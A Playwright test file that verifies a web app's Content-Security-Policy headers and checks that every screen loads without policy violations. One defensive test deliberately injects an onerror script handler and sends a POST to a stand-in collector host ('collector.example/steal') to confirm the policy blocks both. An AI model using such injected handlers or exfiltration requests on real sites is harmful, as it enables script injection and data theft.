// Every screen runs under the app's Content-Security-Policy without a single violation, and the
// policy really is in force (an injected script or a request to a foreign host is stopped).
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { test, expect, openApp } from './support/fixtures';
import { byTest, importDemo } from './support/transfers';

// Every screen the router knows, read from its table so that a new screen is covered at once.
const SCREENS = [
  ...readFileSync(join(import.meta.dirname, '..', 'src', 'router.ts'), 'utf8').matchAll(/path: '(pages\/[^']+)'/g),
].map((m) => m[1]);

interface Violation {
  directive: string;
  blocked: string;
}

/** Collects violation events from the first script on; console reports are caught as well. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  const consoleReports: string[] = [];
  page.on('console', (msg) => {
    if (/Content Security Policy/i.test(msg.text())) consoleReports.push(msg.text());
  });
  await page.addInitScript(() => {
    const list: Violation[] = [];
    (window as unknown as { __violations: Violation[] }).__violations = list;
    document.addEventListener('securitypolicyviolation', (e) =>
      list.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
  return async () => {
    const events = await page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
    return [...events.map((v) => `${v.directive} blocked ${v.blocked}`), ...consoleReports.splice(0)];
  };
}

test('the page and its server carry the policy and the header-only protections', async ({ page, appUrl }) => {
  const res = await page.goto(`${appUrl}#/pages/home/index`);
  const headers = res!.headers();
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(meta).toContain("object-src 'none'");
  expect(headers['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('no-referrer');
});

test('every screen opens without a policy violation', async ({ page, appUrl, devnet }) => {
  expect(SCREENS.length).toBeGreaterThan(10);
  const violations = await watchViolations(page);
  await importDemo(page, appUrl, devnet);
  expect(await violations()).toEqual([]);
  for (const screen of SCREENS) {
    // a fresh load each time, so a screen's own start-up runs under the policy
    await page.goto('about:blank');
    await openApp(page, appUrl, screen);
    await page.waitForLoadState('networkidle');
    await page.locator('#app').waitFor();
    expect(await violations(), screen).toEqual([]);
  }
  // the code scanner brings its own view and stylesheet when first used
  await page.goto('about:blank');
  await openApp(page, appUrl);
  await byTest(page, 'home-scan').click();
  await expect(page.locator('.pellor-scanner')).toBeVisible();
  expect(await page.locator('.pellor-scanner').evaluate((el) => getComputedStyle(el).position)).toBe('fixed');
  // popups and overlays place and stack themselves with inline styles: open a dialog
  await page.goto('about:blank');
  await openApp(page, appUrl, 'pages/my/index');
  await byTest(page, 'my-delete').click();
  await expect(page.locator('.van-overlay').filter({ visible: true }).first()).toBeVisible();
  expect(await violations()).toEqual([]);
});

test.describe('provoked on purpose', () => {
  test.use({ allowPolicyViolations: true });
  test('the policy stops an injected script and a request to a foreign host', async ({ page, appUrl }) => {
    const violations = await watchViolations(page);
    await openApp(page, appUrl);
    await page.locator('[data-test="tab-bar"]').waitFor();
    const outcome = await page.evaluate(async () => {
      const w = window as unknown as { __ran?: boolean };
      const img = document.createElement('img');
      img.setAttribute('onerror', 'window.__ran = true');
      // the injected handler comes first in the error's dispatch: once this listener has run,
      // the handler has run too, unless the policy stopped it
      const failed = new Promise((r) => img.addEventListener('error', r, { once: true }));
      img.src = 'data:,not-a-picture';
      document.body.append(img);
      const fetched = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'blocked',
      );
      await failed;
      return { ran: w.__ran === true, fetched };
    });
    expect(outcome).toEqual({ ran: false, fetched: 'blocked' });
    const seen = await violations();
    expect(seen.some((v) => v.startsWith('script-src'))).toBe(true);
    expect(seen.some((v) => v.startsWith('connect-src blocked https://collector.example'))).toBe(true);
  });
});
